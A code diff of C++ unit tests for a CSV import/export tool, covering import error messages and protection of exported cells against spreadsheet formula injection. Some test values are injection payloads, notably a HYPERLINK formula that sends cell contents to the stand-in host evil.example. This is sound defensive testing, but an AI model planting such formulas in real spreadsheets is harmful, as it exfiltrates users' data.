@@ -1,5 +1,6 @@
 #include "CliRun.h"
 
+#include "store/CheckHistory.h"
 #include "store/PartnerCsv.h"
 #include "store/PartnerTable.h"
 #include "store/TableFile.h"
@@ -146,13 +147,16 @@ TEST(CliCsv, AHeaderWithoutRowsAddsNobody)
 struct BadFile {
     const char* name;
     QByteArray csv;
-    int line;         // the line the error names
-    const char* says; // part of the reason
+    int line;            // the line the error names
+    QByteArray says;     // part of the reason
+    QStringList options; // given to import before the file
 
     friend void PrintTo(const BadFile& file, std::ostream* os) { *os << file.name; }
 };
 
 const QByteArray kHeader = "Name,URL,ShortCheck,LongCheck,Added\r\n";
+const QByteArray kFieldList = "Name, URL, ShortCheck, LongCheck, ContactName, ContactCompany, "
+                              "Contactemail, ContactPhone, Added, LastFound";
 const QByteArray kGood = "good,good.example,g,,2024-01-01\r\n";
 
 class CliImportBadFile : public ::testing::TestWithParam<BadFile>
@@ -166,7 +170,9 @@ TEST_P(CliImportBadFile, NamesTheLineAndAddsNobody)
     folder.writeFile(u"bad.csv"_s, GetParam().csv);
     const QByteArray before = folder.readFile(TableFile::fileName());
 
-    const CliRun run = importInto(folder, folder.filePath(u"bad.csv"_s));
+    const CliRun run = CliRun::in(folder.path(),
+                                  QStringList{u"import"_s} + GetParam().options
+                                          + QStringList{folder.filePath(u"bad.csv"_s)});
     EXPECT_EQ(run.exitCode, 2);
     EXPECT_TRUE(run.out.isEmpty()) << run.out.toStdString();
     const QByteArray line = "line " + QByteArray::number(GetParam().line) + ':';
@@ -196,15 +202,87 @@ INSTANTIATE_TEST_SUITE_P(
                         kHeader + kGood + "b,b.example,b,\"one\r\ntwo\",\r\n"
                                 + "c,c.example,,,\r\n",
                         5, "ShortCheck"},
-                BadFile{"MissingRequiredColumn", "Name,ShortCheck\r\na,a\r\n", 1, "URL"},
-                BadFile{"UnknownColumn", "Name,URL,ShortCheck,Colour\r\na,a.example,a,red\r\n", 1,
-                        "Colour"},
+                // A refusal for the columns lists those the table has.
+                BadFile{"MissingRequiredColumn", "Name,ShortCheck\r\na,a\r\n", 1,
+                        "the column URL is missing; the columns are " + kFieldList},
+                BadFile{"UnknownColumnWithStrict",
+                        "Name,URL,ShortCheck,Colour\r\na,a.example,a,red\r\n",
+                        1,
+                        "Colour",
+                        {u"--strict"_s}},
+                BadFile{"UnknownColumnsWithStrictAreListedAll",
+                        "Name,URL,Domain Authority,ShortCheck,Notes\r\na,a.example,50,a,n\r\n",
+                        1,
+                        "the table has no columns 'Domain Authority', 'Notes'; its columns are "
+                                + kFieldList,
+                        {u"--strict"_s}},
+                BadFile{"TextUnderAColumnWithoutANameWithStrict",
+                        "Name,,URL,ShortCheck\r\na,,a.example,a\r\nb,why,b.example,b\r\n",
+                        3,
+                        "text in column 2, which has no name in the header row",
+                        {u"--strict"_s}},
                 BadFile{"DuplicateColumn", "Name,URL,ShortCheck,Name\r\na,a.example,a,b\r\n", 1,
                         "Name"},
+                BadFile{"DuplicateColumnInAnotherCase",
+                        "Name,URL,ShortCheck, name\r\na,a.example,a,b\r\n", 1,
+                        "two columns stand for the field Name; the columns are " + kFieldList},
                 BadFile{"ImpossibleDate", kHeader + kGood + "b,b.example,b,,2023-02-29\r\n", 3,
                         "2023-02-29"},
-                BadFile{"DateInAnotherFormat", kHeader + "a,a.example,a,,24.12.2024\r\n", 2,
-                        "24.12.2024"},
+                // Dates that say more than a day, or a day that depends on where they were
+                // written, are refused; the reason says how to write them.
+                BadFile{"DateWithWordsAfterIt", kHeader + "a,a.example,a,,2026-12-14 garbage\r\n",
+                        2,
+                        "'2026-12-14 garbage' in column Added is not a date; write dates as "
+                        "YYYY-MM-DD"},
+                BadFile{"DateWithALetterAfterIt", kHeader + "a,a.example,a,,2026-12-14x\r\n", 2,
+                        "'2026-12-14x' in column Added is not a date"},
+                BadFile{"MonthOrDayFirst", kHeader + "a,a.example,a,,12/14/26\r\n", 2,
+                        "'12/14/26' in column Added could be month/day or day/month; write dates "
+                        "as YYYY-MM-DD (in a spreadsheet: Format Cells, Date, 1999-12-31, before "
+                        "saving)"},
+                BadFile{"DayOrMonthFirstWithAFullYear", kHeader + "a,a.example,a,,14/12/2026\r\n",
+                        2, "could be month/day or day/month"},
+                BadFile{"DateWithADayTooMany", kHeader + "a,a.example,a,,31.11.2026\r\n", 2,
+                        "'31.11.2026' in column Added is not a date"},
+                // A value longer than its field is refused with where it is, its length and
+                // the field's size.
+                BadFile{"LongName", kHeader + QByteArray(150, 'n') + ",a.example,a,,\r\n", 2,
+                        "line 2: column 1 (Name) holds 150 characters, more than the 100 of its "
+                        "field; shorten the text, or import with --cut-long to cut such values"},
+                BadFile{"LongShortCheck",
+                        kHeader + kGood + "b,b.example," + QByteArray(300, 's') + ",,\r\n", 3,
+                        "line 3: column 3 (ShortCheck) holds 300 characters, more than the 255"},
+                BadFile{"LongPhoneInALaterColumn",
+                        "ContactPhone,Name,URL,ShortCheck\r\n" + QByteArray(51, '1')
+                                + ",a,a.example,a\r\n",
+                        2, "line 2: column 1 (ContactPhone) holds 51 characters, more than the 32"},
+                BadFile{"LongNameOfCharactersOutsideTheBasicPlane",
+                        kHeader + QString(u"😀"_s).repeated(101).toUtf8() + ",a.example,a,,\r\n", 2,
+                        "column 1 (Name) holds 101 characters, more than the 100"},
+                BadFile{"NulByte", kHeader + QByteArray("a,a.example,a\0b,,\r\n", 19), 2,
+                        "a NUL byte at column 14; this is not a UTF-8 text file"},
+                // With --update too, a bad row leaves every partner as it was.
+                BadFile{"UpdateOfAPartnerTheTableLacksWithoutItsColumns",
+                        "Name,ContactPhone\r\nExisting,123\r\nNewCo,456\r\n",
+                        3,
+                        "the table has no partner 'NewCo' to change, and a new partner needs the "
+                        "column URL",
+                        {u"--update"_s}},
+                BadFile{"UpdateThatEmptiesARequiredField",
+                        "Name,URL\r\nExisting,changed.example\r\nExisting,\r\n",
+                        3,
+                        "URL is empty",
+                        {u"--update"_s, u"--prune"_s}},
+                BadFile{"UpdateWithABadRowAfterTheChanges",
+                        "Name,URL,ShortCheck\r\nExisting,changed.example,x\r\nNew,n.example,\r\n",
+                        3,
+                        "ShortCheck is empty",
+                        {u"--update"_s}},
+                BadFile{"UpdateWithoutANameColumn",
+                        "URL,ShortCheck\r\nchanged.example,x\r\n",
+                        1,
+                        "the column Name is missing",
+                        {u"--update"_s}},
                 // Broken quoting and wrong text are named in the user's terms, with the line
                 // and, within it, the column.
                 BadFile{"TextAfterAClosingQuote", kHeader + kGood + "b,\"b.ex\"ample,b,,\r\n", 3,
@@ -306,4 +384,103 @@ TEST(CliCsv, AFieldThatBeginsWithAZeroWidthNoBreakSpaceKeepsIt)
     ASSERT_EQ(records.size(), 2);
     EXPECT_EQ(records.at(0).values, QStringList({u"Name"_s, u"URL"_s}));
     EXPECT_EQ(records.at(1).values, QStringList({u"\uFEFFa"_s, u"\uFEFFb"_s}));
+}
+
+namespace {
+struct FormulaCell {
+    const char* name;
+    QString stored;  // a text as the table holds it
+    QByteArray cell; // the cell a CSV file of the tool holds for it
+
+    friend void PrintTo(const FormulaCell& cell, std::ostream* os) { *os << cell.name; }
+};
+
+class CsvFormulaCell : public ::testing::TestWithParam<FormulaCell>
+{ };
+
+// The text fields of a partner that hold the longest text below, all set to one text.
+const QStringList kTextFields
+        = {u"Name"_s,           u"URL"_s,         u"ShortCheck"_s, u"LongCheck"_s, u"ContactName"_s,
+           u"ContactCompany"_s, u"Contactemail"_s};
+} // namespace
+
+TEST_P(CsvFormulaCell, IsWrittenSoThatNoSpreadsheetRunsItAndIsReadBackAsStored)
+{
+    const FormulaCell& cell = GetParam();
+    TestFolder source;
+    source.createTable();
+    QVariantList values;
+    for (int i = 0; i < kTextFields.size(); ++i)
+        values.append(cell.stored);
+    TableSql::exec(source.path(),
+                   u"INSERT INTO Pellora (%1) VALUES (?, ?, ?, ?, ?, ?, ?)"_s.arg(
+                           kTextFields.join(u", "_s)),
+                   values);
+    const QString file = source.filePath(u"out.csv"_s);
+    ASSERT_EQ(exportFrom(source, file).exitCode, 0);
+    QByteArrayList cells;
+    for (int i = 0; i < kTextFields.size(); ++i)
+        cells.append(cell.cell);
+    const QByteArray line = cells.join(',') + ",\"\",\"\",\"\"\r\n";
+    const QByteArray exported = source.readFile(u"out.csv"_s);
+    EXPECT_TRUE(exported.endsWith(line)) << exported.toStdString();
+    // list --format csv writes the same.
+    EXPECT_EQ(CliRun::in(source.path(), {u"list"_s, u"--format"_s, u"csv"_s}).out, exported);
+
+    TestFolder copy;
+    copy.createTable();
+    const CliRun imported = importInto(copy, file);
+    ASSERT_EQ(imported.exitCode, 0) << imported.err.toStdString();
+    EXPECT_EQ(partners(copy.path()), partners(source.path()));
+    EXPECT_EQ(stored(copy.path(), u"ShortCheck"_s, cell.stored), QVariantList{cell.stored});
+    ASSERT_EQ(exportFrom(copy, copy.filePath(u"again.csv"_s)).exitCode, 0);
+    EXPECT_EQ(copy.readFile(u"again.csv"_s), exported);
+}
+
+INSTANTIATE_TEST_SUITE_P(
+        LeadingCharacters, CsvFormulaCell,
+        ::testing::Values(
+                FormulaCell{"EqualsSign", u"=1+1"_s, R"c("'=1+1")c"},
+                FormulaCell{"PlusSign", u"+4930123456"_s, R"c("'+4930123456")c"},
+                FormulaCell{"MinusSign", u"-5 off"_s, R"c("'-5 off")c"},
+                FormulaCell{"AtSign", u"@SUM(A1)"_s, R"c("'@SUM(A1)")c"},
+                FormulaCell{"Tab", u"\tindented"_s, "\"'\tindented\""},
+                FormulaCell{"CarriageReturn", u"\rreturn"_s, "\"'\rreturn\""},
+                FormulaCell{"Hyperlink", u"=HYPERLINK(\"http://evil.example/?\"&A1,\"click\")"_s,
+                            R"c("'=HYPERLINK(""http://evil.example/?""&A1,""click"")")c"},
+                // An apostrophe of the text's own before one of those, or before another
+                // apostrophe, gets one in front too, so that the import can tell them apart.
+                FormulaCell{"ApostropheBeforeAnEqualsSign", u"'=x"_s, R"c("''=x")c"},
+                FormulaCell{"TwoApostrophes", u"''"_s, R"c("'''")c"},
+                FormulaCell{"ApostropheBeforeAnApostropheAndAMinus", u"''-"_s, R"c("'''-")c"},
+                // Anything else is written as it is.
+                FormulaCell{"ApostropheAlone", u"'"_s, R"c("'")c"},
+                FormulaCell{"ApostropheBeforeALetter", u"'quoted'"_s, R"c("'quoted'")c"},
+                FormulaCell{"EqualsSignLater", u"a=b"_s, R"c("a=b")c"},
+                FormulaCell{"BlankBeforeAnEqualsSign", u" =x"_s, R"c(" =x")c"},
+                FormulaCell{"LineFeedFirst", u"\nline"_s, "\"\nline\""}),
+        [](const ::testing::TestParamInfo<FormulaCell>& instance) {
+            return std::string(instance.param.name);
+        });
+
+TEST(CliCsv, TheHistoryAsCsvProtectsFormulaCellsToo)
+{
+    TestFolder folder;
+    folder.createTable();
+    const QString name = u"=HYPERLINK(\"http://evil.example/\",\"click\")"_s;
+    TableSql::addPartner(folder.path(), name);
+    CheckHistory(folder.path(), CheckHistory::Mode::Write)
+            .record({HistoryEntry{name,
+                                  QDateTime::currentDateTimeUtc(),
+                                  StatusCode::MinimumMissing,
+                                  std::nullopt,
+                                  u"-1 HTTP 500"_s,
+                                  {}}});
+    const CliRun run = CliRun::in(folder.path(), {u"history"_s, u"--format"_s, u"csv"_s});
+    ASSERT_EQ(run.exitCode, 0) << run.err.toStdString();
+    const QList<QByteArray> lines = run.out.split('\n');
+    ASSERT_GE(lines.size(), 2);
+    EXPECT_TRUE(lines.at(1).startsWith(R"c("'=HYPERLINK(""http://evil.example/"",""click"")",)c"))
+            << lines.at(1).toStdString();
+    EXPECT_TRUE(lines.at(1).contains(R"c(,"'-1 HTTP 500",)c")) << lines.at(1).toStdString();
 }
